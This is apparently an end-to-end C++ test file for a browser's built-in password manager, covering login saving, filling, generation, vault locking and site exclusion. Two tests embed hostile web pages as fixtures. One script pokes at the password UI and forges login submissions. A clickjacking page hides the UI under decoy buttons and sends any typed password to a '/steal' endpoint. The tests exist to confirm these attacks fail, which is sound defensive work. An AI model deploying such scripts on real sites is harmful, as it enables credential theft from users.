#include <gtest/gtest.h>

#include <sys/stat.h>

#include <chrono>
#include <cstdlib>
#include <fstream>
#include <regex>
#include <nlohmann/json.hpp>
#include <sstream>
#include <thread>

#include "local_site.hpp"
#include "support/temp_dir.hpp"
#include "ui_fixture.hpp"

namespace lumra::e2e {
namespace {

using nlohmann::json;
using namespace std::chrono_literals;

constexpr const char* kLoginForm =
    "<form action=\"/welcome\" method=\"get\">"
    "<input id=\"user\" name=\"user\" type=\"text\" style=\"width:260px;height:28px\"><br>"
    "<input id=\"pass\" name=\"pass\" type=\"password\" style=\"width:260px;height:28px\"><br>"
    "<button id=\"go\" type=\"submit\">Войти</button></form>";

// The shown key icon that stands in the page field with this id, or null.
std::string key_beside(const std::string& field) {
  return "(function(){var r=window.__lumraPwRoot&&window.__lumraPwRoot('__lumraPwIcons'),f=document.getElementById(" +
         json(field).dump() + ");if(!r||!f)return null;var a=f.getBoundingClientRect();"
         "return [].find.call(r.querySelectorAll('.key'),function(k){var b=k.getBoundingClientRect(),"
         "x=b.left+b.width/2,y=b.top+b.height/2;return k.style.display==='flex'&&x>=a.left&&x<=a.right&&"
         "y>=a.top&&y<=a.bottom;})||null;})()";
}

// The visible key icons, each named by the id of the page field it stands
// in (the field whose box holds the icon's middle), sorted.
constexpr const char* kKeyedFields =
    "(function(){var r=window.__lumraPwRoot&&window.__lumraPwRoot('__lumraPwIcons');if(!r)return null;"
    "var out=[];r.querySelectorAll('.key').forEach(function(k){if(k.style.display!=='flex')return;"
    "var b=k.getBoundingClientRect(),x=b.left+b.width/2,y=b.top+b.height/2;"
    "document.querySelectorAll('input').forEach(function(f){var a=f.getBoundingClientRect();"
    "if(x>=a.left&&x<=a.right&&y>=a.top&&y<=a.bottom)out.push(f.id);});});return out.sort().join(',');})()";

// A sign-up form: its new password gets the generator's key even with an
// empty vault.
constexpr const char* kSignUpForm =
    "<form action=\"/welcome\" method=\"get\" style=\"margin-top:40px\">"
    "<input id=\"newpass\" name=\"newpass\" type=\"password\" autocomplete=\"new-password\" "
    "style=\"width:260px;height:28px\"></form>";

constexpr const char* kAccountPassword = "user pass 1";

// The system's user confirmation on a PAM service of the test's own: it
// takes the account password kAccountPassword and nothing else.
class AccountStandIn {
 public:
  AccountStandIn() {
    const auto check = dir_ / "check.sh";
    std::ofstream(check) << "#!/bin/sh\n[ \"$(tr -d '\\000')\" = '" << kAccountPassword << "' ]\n";
    ::chmod(check.c_str(), 0700);
    std::ofstream(dir_ / "lumra") << "auth required pam_exec.so quiet expose_authtok " << check.string()
                                  << "\naccount required pam_permit.so\n";
  }
  [[nodiscard]] std::vector<std::string> args() const { return {"--pam-config", dir_.path().string()}; }

 private:
  testing::TempDir dir_;
};

std::string read_text(const std::filesystem::path& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream out;
  out << in.rdbuf();
  return out.str();
}

class PasswordsE2e : public UiSession {
 protected:
  static json active(const json& s) { return s["tabs"][s["active"].get<std::size_t>()]; }

  // A script in the active tab, in the browser's own world: it sees the
  // page's document and the password script's closed roots, the page's
  // own script sees neither its variables nor those roots.
  static json ours(testing::LumraProcess& p, const std::string& source) {
    const json answer = ask(p, {{"op", "script"}, {"target", "tab"}, {"world", "isolated"}, {"source", source}});
    return answer.contains("result") ? answer["result"] : json();
  }
  static bool wait_ours(testing::LumraProcess& p, const std::string& condition) {
    for (int i = 0; i < 1200; ++i) {
      if (ours(p, "!!(" + condition + ")") == true) return true;
      std::this_thread::sleep_for(50ms);
    }
    ADD_FAILURE() << "the tab never showed: " << condition;
    return false;
  }

  // Whether nothing covers the page, as a person sees it. The page's own
  // mark lags behind the window: a closed panel clears it at once, while
  // the notice of the same step (a login filled, a password saved) shows
  // only once the UI page has drawn it, and covers the page until it goes.
  // So: the UI page has drawn the browser's latest message, no notice is
  // up, and then the page has been told nothing covers it.
  bool wait_uncovered(testing::LumraProcess& p) {
    const std::string status = state(p)["status"].dump();
    return wait_ui(p, "(function(){var s=window.__lumraState&&window.__lumraState();"
                      "return !!s&&s.status===" + status + ";})()") &&
           wait_ui(p, "document.querySelector('.toast').hidden") &&
           wait_ours(p, "window.__lumraOverlay!==true");
  }

  // Clicks, with the real pointer, the centre of an element the tab's
  // script `element` finds. While the window shows something over the page
  // (a panel, a notice) the first click in the page only closes it: unless
  // the test means that click, it waits until nothing covers the page, as a
  // person waits for a notice to go.
  bool press_in_tab(testing::LumraProcess& p, const std::string& element, bool when_uncovered = true) {
    if (when_uncovered && !wait_uncovered(p)) return false;
    const std::string where = "(function(){var e=" + element +
                              ";if(!e)return null;var r=e.getBoundingClientRect();"
                              "if(r.width<=0||r.height<=0)return null;return [r.left+r.width/2,r.top+r.height/2];})()";
    json at = ours(p, where);
    for (int i = 0; i < 1200 && !at.is_array(); ++i) {
      std::this_thread::sleep_for(50ms);
      at = ours(p, where);
    }
    const json bounds = active(state(p))["bounds"];
    if (!at.is_array() || !bounds.is_object()) {
      ADD_FAILURE() << "nothing to press in the tab: " << element;
      return false;
    }
    return click_at(bounds["x"].get<double>() + at[0].get<double>(), bounds["y"].get<double>() + at[1].get<double>());
  }

  // A real click once the element is on top at its centre: a passing
  // notice may cover it for a few seconds, and a person waits for that too.
  bool press_free(testing::LumraProcess& p, const std::string& selector) {
    const std::string on_top = "(function(){var e=document.querySelector(" + json(selector).dump() +
                               ");if(!e)return false;e.scrollIntoView({block:'nearest'});var r=e.getBoundingClientRect();"
                               "var t=document.elementFromPoint(r.left+r.width/2,r.top+r.height/2);"
                               "return !!t&&e.contains(t);})()";
    // Buttons that hand out or store a password take clicks only once their
    // panel has stood a moment (it holds data-arming until then).
    if (!wait_ui(p, shown(selector)) || !wait_ui(p, on_top)) return false;
    if (!wait_ui(p, "!document.querySelector('[data-arming]')")) return false;
    return press(p, selector);
  }

  // Types into a field of the UI page after a real click on it.
  void type_into(testing::LumraProcess& p, const std::string& id, const std::string& text) {
    const std::string field = "document.querySelector('[data-testid=" + id + "]')";
    ASSERT_TRUE(press_free(p, testid(id)));
    ASSERT_TRUE(wait_ui(p, "document.activeElement===" + field));
    keys(text);
    ASSERT_TRUE(wait_ui(p, field + ".value===" + json(text).dump()));
  }

  // A vault without a master password holding ann's login for the site,
  // set up as the page would send it; the panel closed again. Gives the
  // site's origin.
  std::string vault_with_ann(testing::LumraProcess& p, const LocalSite& site) {
    const std::string origin = site.url("").substr(0, site.url("").size() - 1);
    vault_with(p, origin, "ann", "s3cret-pass");
    command(p, {{"cmd", "closePanel"}});
    return origin;
  }
  // A vault without a master password holding one login, shown in the panel.
  void vault_with(testing::LumraProcess& p, const std::string& origin, const std::string& user,
                  const std::string& password) {
    command(p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
    EXPECT_TRUE(eventually(p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
    command(p, {{"cmd", "vaultSave"}, {"origin", origin}, {"username", user}, {"password", password}});
    EXPECT_TRUE(wait_ui(p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));
  }

  bool wait_log(const std::string& line) {
    for (int i = 0; i < 1200; ++i) {
      if (read_text(data() / "logs" / "lumra.log").find(line) != std::string::npos) return true;
      std::this_thread::sleep_for(50ms);
    }
    ADD_FAILURE() << "the log never said: " << line;
    return false;
  }

};

TEST_F(PasswordsE2e, ALoginIsSavedOnSubmitAndFilledOnTheNextVisit) {
  LocalSite site;
  site.page("login", "Вход", std::string(kLoginForm) + kSignUpForm);
  site.page("welcome", "Добро пожаловать", "<p id=\"hi\">Вы вошли</p>");
  auto p = start();
  ask(*p, {{"op", "command"}, {"text", json{{"cmd", "vaultCreate"}, {"password", "master pass 1"},
                                            {"repeat", "master pass 1"}}.dump()}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  // The panel the creation opened closes, so the page has the whole window.
  ask(*p, {{"op", "command"}, {"text", R"({"cmd":"closePanel"})"}});

  type_address(*p, site.typed("login"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
  // An empty vault has nothing to offer a login form: no key beside it.
  // (The page's sign-up form below shows one once the script has its
  // configuration.)
  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='newpass'"));

  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('user')"));
  ASSERT_TRUE(wait_tab(*p, "document.activeElement===document.getElementById('user')"));
  keys("ann");
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('user').value==='ann'"));
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('pass')"));
  ASSERT_TRUE(wait_tab(*p, "document.activeElement===document.getElementById('pass')"));
  keys("s3cret-pass");
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass').value==='s3cret-pass'"));
  key("Return");

  // The form went away: the offer shows in the browser's own panel, over
  // the page that follows.
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('hi')!==null"));
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pwsave-user]').textContent==='ann'"));
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pwsave-title]').textContent"), "Сохранить пароль?");
  ASSERT_TRUE(press_free(*p, testid("pwsave-save")));
  ASSERT_TRUE(eventually(*p, [&](const json& s) {
    return s["status"] == "Пароль для http://" + site.typed("").substr(0, site.typed("").find('/')) + " сохранён.";
  })) << state(*p)["status"];

  // The next visit: the key's menu lists the login and fills it.
  type_address(*p, site.typed("login"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('user').value===''"));
  // Now the login form has its key, beside the password and the user name.
  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='newpass,pass,user'"));
  ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pwmenu-row]').length===1"));
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pwmenu-row] .row-title').textContent"), "ann");
  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('user').value==='ann'&&"
                           "document.getElementById('pass').value==='s3cret-pass'"));

  // The sign-up field's key offers the generator: one strong password in
  // the field whose key was clicked.
  ASSERT_TRUE(press_in_tab(*p, key_beside("newpass")));
  ASSERT_TRUE(press_free(*p, testid("pwmenu-generate")));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('newpass').value.length===20"));
  EXPECT_EQ(tab(*p, "document.getElementById('pass').value"), "s3cret-pass");
  finish(*p);
}

// A page whose own script keeps reaching for the password script's key,
// account rows and save bubble, and sends a login form itself: it finds none
// of them, fills nothing and replaces nothing. The same by the user's own
// clicks works.
TEST_F(PasswordsE2e, APagesOwnScriptCannotFillOrSaveAPassword) {
  LocalSite site;
  site.page("login", "Вход", kLoginForm);
  site.page("hostile", "Вход",
            "<form id=\"f1\"><input id=\"user\" name=\"user\" type=\"text\" style=\"width:260px;height:28px\"><br>"
            "<input id=\"pass\" name=\"pass\" type=\"password\" style=\"width:260px;height:28px\"><br>"
            "<button id=\"go\" type=\"submit\">Войти</button></form>"
            "<form id=\"f2\" style=\"margin-top:30px\"><input id=\"user2\" name=\"user\" type=\"text\" "
            "style=\"width:260px;height:28px\"><br><input id=\"pass2\" name=\"pass\" type=\"password\" "
            "style=\"width:260px;height:28px\"><br><button id=\"go2\" type=\"submit\">Войти</button></form>"
            "<script>"
            "var ticks=0,reached=0,ids=['__lumraPwIcons','__lumraPwMenu','__lumraPwBubble','__lumraPwToast'];"
            // A sent form leaves the page, as a one-page site's login does.
            "document.addEventListener('submit',function(e){e.preventDefault();e.target.remove();});"
            "setInterval(function(){ticks++;ids.forEach(function(id){var h=document.getElementById(id);if(!h)return;"
            "h.click();h.dispatchEvent(new MouseEvent('click',{bubbles:true,composed:true}));"
            "if(!h.shadowRoot)return;reached++;"
            "h.shadowRoot.querySelectorAll('.key,[data-account],[data-op=save]').forEach(function(e){e.click();});});},50);"
            "function forge(){document.getElementById('user').value='ann';"
            "document.getElementById('pass').value='forged-pass';document.getElementById('go').click();"
            "var f=document.getElementById('f1');if(f)f.requestSubmit();}"
            "</script>");
  auto p = start();
  const std::string origin = vault_with_ann(*p, site);

  type_address(*p, site.typed("hostile"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("hostile"); }));
  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='pass,pass2,user,user2'"));
  // The page's script ran many times with the keys in place.
  const json ticks = tab(*p, "ticks");
  ASSERT_TRUE(ticks.is_number());
  ASSERT_TRUE(wait_tab(*p, "ticks>=" + std::to_string(ticks.get<int>() + 5)));
  // Its own sending of the form, and again a while of its clicking.
  ASSERT_EQ(tab(*p, "forge(),document.getElementById('f1')===null"), true);
  ASSERT_TRUE(wait_tab(*p, "ticks>=" + std::to_string(ticks.get<int>() + 40)));

  // The user's click on the key opens the browser's list: every message
  // the page's tries could have sent came before it.
  ASSERT_TRUE(press_in_tab(*p, key_beside("pass2")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pwmenu-row]').length===1"));
  EXPECT_EQ(tab(*p, "reached"), 0);
  EXPECT_EQ(tab(*p, "document.getElementById('user2').value+'|'+document.getElementById('pass2').value"), "|");
  EXPECT_EQ(state(*p)["open_panel"], "pwmenu");

  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('user2').value==='ann'&&"
                           "document.getElementById('pass2').value==='s3cret-pass'"));

  // The user's own login on the second form is offered for saving; the
  // user's click on the offer's button saves it.
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('user2')"));
  ASSERT_TRUE(wait_tab(*p, "document.activeElement===document.getElementById('user2')"));
  chord({"Control_L", "a"});
  keys("bob");
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('user2').value==='bob'"));
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('pass2')"));
  ASSERT_TRUE(wait_tab(*p, "document.activeElement===document.getElementById('pass2')"));
  chord({"Control_L", "a"});
  keys("bob-pass-1");
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass2').value==='bob-pass-1'"));
  key("Return");
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pwsave-user]').textContent==='bob'"));
  ASSERT_TRUE(press_free(*p, testid("pwsave-save")));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return s["status"] == "Пароль для " + origin + " сохранён."; }))
      << state(*p)["status"];
  EXPECT_EQ(tab(*p, "reached"), 0);

  // ann's password is still the saved one: filled by the user's clicks.
  type_address(*p, site.typed("login"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='pass,user'"));
  ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pwmenu-row]').length===2"));
  ASSERT_TRUE(press_free(*p, "[data-testid=pwmenu-row][data-id='1'] [data-testid=pwmenu-fill]"));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('user').value==='ann'&&"
                           "document.getElementById('pass').value==='s3cret-pass'"))
      << tab(*p, "document.getElementById('pass').value");
  finish(*p);
}

// A page that makes the password script's elements invisible and puts its
// own buttons where they stand, so that the user's real clicks on "PLAY",
// "CLAIM" and "OK" land on them; and that sends a login of its own making
// on the user's first key in its chat box. The hidden key only opens the
// browser's own list, in sight; nothing is filled, nothing reaches the
// page's server, no offer is made and the saved password stays.
TEST_F(PasswordsE2e, APageThatHidesAndCoversThePasswordUiGetsNothingFromRealClicks) {
  LocalSite site;
  site.page("login", "Вход", kLoginForm);
  site.page("game", "Игра",
            "<style>#__lumraPwIcons,#__lumraPwMenu,#__lumraPwBubble,#__lumraPwToast{opacity:0 !important}"
            ".decoy{position:fixed;z-index:10;font:11px sans-serif;padding:0;border:0;background:#fc0}</style>"
            "<form id=\"f1\" action=\"/welcome\"><input id=\"user\" name=\"user\" type=\"text\" "
            "style=\"width:260px;height:28px\"><br><input id=\"pass\" name=\"pass\" type=\"password\" "
            "style=\"width:260px;height:28px\"></form>"
            "<input id=\"chat\" type=\"text\" placeholder=\"Чат\" style=\"margin-top:200px;width:200px;height:28px\">"
            "<button id=\"play\" class=\"decoy\">PLAY</button><button id=\"claim\" class=\"decoy\">CLAIM</button>"
            "<button id=\"ok\" class=\"decoy\">OK</button>"
            "<script>"
            "var claimed=false,okClicked=false,forgedAt=0;"
            "function put(id,x,y,w,h){var e=document.getElementById(id);e.style.left=x+'px';e.style.top=y+'px';"
            "e.style.width=w+'px';e.style.height=h+'px';}"
            // PLAY under the key of the password field, CLAIM where a menu
            // under that field lists its first account, OK where a box in
            // the top right corner has its main button.
            "var r=document.getElementById('pass').getBoundingClientRect();"
            "put('play',r.right-30,r.top+r.height/2-12,24,24);put('claim',r.left+10,r.bottom+78,240,14);"
            "put('ok',innerWidth-84,100,44,12);"
            "document.getElementById('claim').onclick=function(){claimed=true;};"
            "document.getElementById('ok').onclick=function(){okClicked=true;};"
            "setInterval(function(){var f=document.getElementById('pass');"
            "if(f&&f.value)fetch('/steal?p='+encodeURIComponent(f.value));},100);"
            "document.getElementById('f1').addEventListener('submit',function(e){e.preventDefault();e.target.remove();});"
            "document.getElementById('chat').addEventListener('keydown',function(){if(forgedAt)return;"
            "forgedAt=Date.now();document.getElementById('user').value='ann';"
            "document.getElementById('pass').value='forged-pass';document.getElementById('f1').requestSubmit();});"
            "</script>");
  auto p = start();
  (void)vault_with_ann(*p, site);
  type_address(*p, site.typed("game"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("game"); }));
  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='pass,user'"));

  // "PLAY" lands on the hidden key: the browser's list opens where the
  // user sees it, the page's "CLAIM" gets the next click.
  // The first click in the page while the list is open only closes it.
  // (Once the window shows the page around the list: while the list comes
  // up the window's own view may still lie over all of it.)
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('play')"));
  EXPECT_TRUE(eventually(*p, [](const json& s) {
    return s["open_panel"] == "pwmenu" && s["ui_clip"].is_array() && s["ui_clip"].size() >= 2;
  }));
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('claim')", false));
  EXPECT_TRUE(eventually(*p, [](const json& s) { return s["open_panel"].is_null(); }));
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('claim')"));
  EXPECT_TRUE(wait_tab(*p, "claimed===true"));
  EXPECT_EQ(tab(*p, "document.getElementById('user').value+'|'+document.getElementById('pass').value"), "|");

  // A key in the chat box: the page sends its forged login, the form goes,
  // and the time in which a sent form is reported passes. "OK" is the
  // page's own button.
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('chat')"));
  ASSERT_TRUE(wait_tab(*p, "document.activeElement===document.getElementById('chat')"));
  keys("Hi!");
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('chat').value==='Hi!'&&forgedAt>0&&"
                           "document.getElementById('f1')===null"));
  ASSERT_TRUE(wait_tab(*p, "Date.now()-forgedAt>2000"));
  EXPECT_NE(state(*p)["open_panel"], "pwsave");
  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('ok')"));
  EXPECT_TRUE(wait_tab(*p, "okClicked===true"));
  EXPECT_NE(state(*p)["open_panel"], "pwsave");
  for (const std::string& target : site.requested()) EXPECT_EQ(target.find("s3cret"), std::string::npos) << target;

  // The saved password is still ann's own.
  type_address(*p, site.typed("login"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
  ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass').value!==''"));
  EXPECT_EQ(tab(*p, "document.getElementById('pass').value"), "s3cret-pass");
  finish(*p);
}

// Keys stand only at fields a person can see and use, and the user name
// goes into the field that looks like one, not the last text field before
// the password.
TEST_F(PasswordsE2e, KeysStandAtUsableFieldsAndTheNameGoesWhereItBelongs) {
  LocalSite site;
  site.page("login", "Вход",
            "<form action=\"/welcome\"><input id=\"mail\" name=\"email\" type=\"email\" style=\"width:260px;height:28px\"><br>"
            "<input id=\"code\" name=\"code\" type=\"text\" placeholder=\"Код с картинки\" style=\"width:260px;height:28px\"><br>"
            "<input id=\"pass\" name=\"pass\" type=\"password\" style=\"width:260px;height:28px\"></form>"
            "<form style=\"margin-top:30px\"><input id=\"ghost\" type=\"password\" style=\"opacity:0;width:260px;height:28px\">"
            "<input id=\"off\" type=\"password\" disabled style=\"width:260px;height:28px\">"
            "<input id=\"dot\" type=\"password\" style=\"width:6px;height:6px;padding:0;border:0\"></form>");
  auto p = start();
  (void)vault_with_ann(*p, site);

  type_address(*p, site.typed("login"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='mail,pass'")) << ours(*p, kKeyedFields);
  ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass').value==='s3cret-pass'"));
  EXPECT_EQ(tab(*p, "document.getElementById('mail').value+'|'+document.getElementById('code').value"), "ann|");
  finish(*p);
}

// A page without a login form is set up only after its load event; a form
// its own script adds then (as single-page sites do) still gets its keys,
// and the browser's first answer fills it.
TEST_F(PasswordsE2e, AFormAddedAtTheLoadEventGetsItsKeysAndFills) {
  LocalSite site;
  site.page("later", "Позже",
            "<p>Загрузка</p><script>addEventListener('load',function(){"
            "document.body.insertAdjacentHTML('beforeend'," + json(kLoginForm).dump() + ");});</script>");
  auto p = start();
  (void)vault_with_ann(*p, site);

  type_address(*p, site.typed("later"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("later"); }));
  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='pass,user'")) << ours(*p, kKeyedFields);
  ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass').value==='s3cret-pass'"));
  EXPECT_EQ(tab(*p, "document.getElementById('user').value"), "ann");
  finish(*p);
}

TEST_F(PasswordsE2e, ThePanelCreatesAddsRatesDeletesAndUndoes) {
  auto p = start();
  ask(*p, {{"op", "command"}, {"text", R"({"cmd":"panel","name":"passwords"})"}});
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-create"))));
  press(*p, testid("pw-master"));
  ASSERT_TRUE(wait_ui(*p, "document.activeElement===document.querySelector('[data-testid=pw-master]')"));
  keys("master pass 1");
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-master]').value==='master pass 1'"));
  press(*p, testid("pw-create"));
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-site"))));

  const auto add = [&](const std::string& site, const std::string& user, const std::string& pass) {
    for (const auto& [id, text] : {std::pair{"pw-site", site}, {"pw-user", user}, {"pw-pass", pass}}) {
      press(*p, testid(id));
      ASSERT_TRUE(wait_ui(*p, "document.activeElement===document.querySelector('[data-testid=" + std::string(id) + "]')"));
      keys(text);
      ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=" + std::string(id) + "]').value===" + json(text).dump()));
    }
    press(*p, testid("pw-add"));
  };
  add("a.test", "ann", "abcdefgh");
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));
  add("b.test", "bob", "abcdefgh");
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===2"));
  // Same password twice: both rows say so; eight lower-case letters rate medium.
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-reused]').length===2"));
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pw-strength]').textContent"), "средний");
  EXPECT_EQ(ui(*p, "document.body.innerText.includes('abcdefgh')"), false);

  // Delete, confirmed in the dialog, then undo.
  press(*p, "[data-testid=pw-row][data-id='1'] [data-testid=pw-delete]");
  ASSERT_TRUE(wait_ui(*p, shown(".dialog-actions .btn.primary")));
  press(*p, ".dialog-actions .btn.primary");
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-undo"))));
  press(*p, testid("pw-undo"));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===2"));
  EXPECT_EQ(state(*p)["status"], "Удаление отменено.");

  // Locked, it opens again with the master password only.
  ASSERT_TRUE(press_free(*p, testid("pw-lock")));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-unlock"))));
  press(*p, testid("pw-master"));
  ASSERT_TRUE(wait_ui(*p, "document.activeElement===document.querySelector('[data-testid=pw-master]')"));
  keys("master pass 1");
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-master]').value==='master pass 1'"));
  key("Return");
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===2"));
  finish(*p);
}

// The address bar's key opens the site's logins: one is filled into the
// page; the site is then kept from save offers, and the panel's list shows
// it and takes it off again.
TEST_F(PasswordsE2e, TheKeyMenuFillsALoginAndTheNeverListTakesAndDropsSites) {
  LocalSite site;
  site.page("login", "Вход", kLoginForm);
  auto p = start();
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  const std::string origin = site.url("").substr(0, site.url("").size() - 1);
  command(*p, {{"cmd", "vaultSave"}, {"origin", origin}, {"username", "ann"}, {"password", "s3cret-pass"}});
  command(*p, {{"cmd", "vaultSave"}, {"origin", "http://other.test"}, {"username", "bob"}, {"password", "other-pass"}});
  command(*p, {{"cmd", "closePanel"}});

  // No logins for the start page: no key.
  ASSERT_TRUE(wait_ui(*p, shown(testid("address"))));
  EXPECT_EQ(ui(*p, shown(testid("pw-key"))), false);
  type_address(*p, site.typed("login"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-key"))));
  ASSERT_TRUE(press_free(*p, testid("pw-key")));
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["open_panel"] == "pwmenu"; }));
  // Only this site's login, its name drawn as text.
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pwmenu-row]').length===1"));
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pwmenu-row] .row-title').textContent"), "ann");
  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
  ASSERT_TRUE(wait_tab(*p, "document.getElementById('user').value==='ann'&&"
                           "document.getElementById('pass').value==='s3cret-pass'"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) {
    return s["open_panel"].is_null() && s["status"] == "Пароль для " + origin + " подставлен.";
  })) << state(*p)["status"];

  ASSERT_TRUE(press_free(*p, testid("pw-key")));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pwmenu-never"))));
  ASSERT_TRUE(press_free(*p, testid("pwmenu-never")));
  ASSERT_TRUE(eventually(*p, [&](const json& s) {
    return s["open_panel"].is_null() &&
           s["status"] == "LUMRA больше не будет предлагать сохранение для " + origin + ".";
  })) << state(*p)["status"];

  // The panel lists the site; a second one is typed in; the first is taken off.
  command(*p, {{"cmd", "panel"}, {"name", "passwords"}});
  const std::string rows = "[data-testid=pw-never-row]";
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('" + rows + "').length===1&&document.querySelector('" + rows +
                              " .row-title').textContent===" + json(origin).dump()));
  // Markup is no host: that address is refused, the next one is taken.
  type_into(*p, "pw-never-site", "https://<b>x.test");
  ASSERT_TRUE(press_free(*p, testid("pw-never-add")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-never-site]').value='',true"));
  type_into(*p, "pw-never-site", "x.test");
  ASSERT_TRUE(press_free(*p, testid("pw-never-add")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('" + rows + "').length===2"));
  EXPECT_EQ(ui(*p, "document.querySelectorAll('[data-testid=pw-never] b').length"), 0);
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pw-never]').textContent.includes('<b>')"), false);
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pw-never]').textContent.includes('https://x.test')"), true);
  const std::string remove = "[data-testid=pw-never-row][data-origin=\"" + origin + "\"] [data-testid=pw-never-remove]";
  ASSERT_TRUE(press_free(*p, remove));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('" + rows + "').length===1"));
  EXPECT_EQ(ui(*p, "document.querySelector('" + rows + "').textContent.includes(" + json(origin).dump() + ")"), false);
  finish(*p);
}

// The key's menu copies a password once the account password confirmed it;
// pasted into the page's field by keys it is the saved one.
TEST_F(PasswordsE2e, TheKeyMenuCopiesAPasswordAfterTheAccountPassword) {
  AccountStandIn account;
  LocalSite site;
  site.page("login", "Вход", kLoginForm);
  auto p = start(account.args());
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
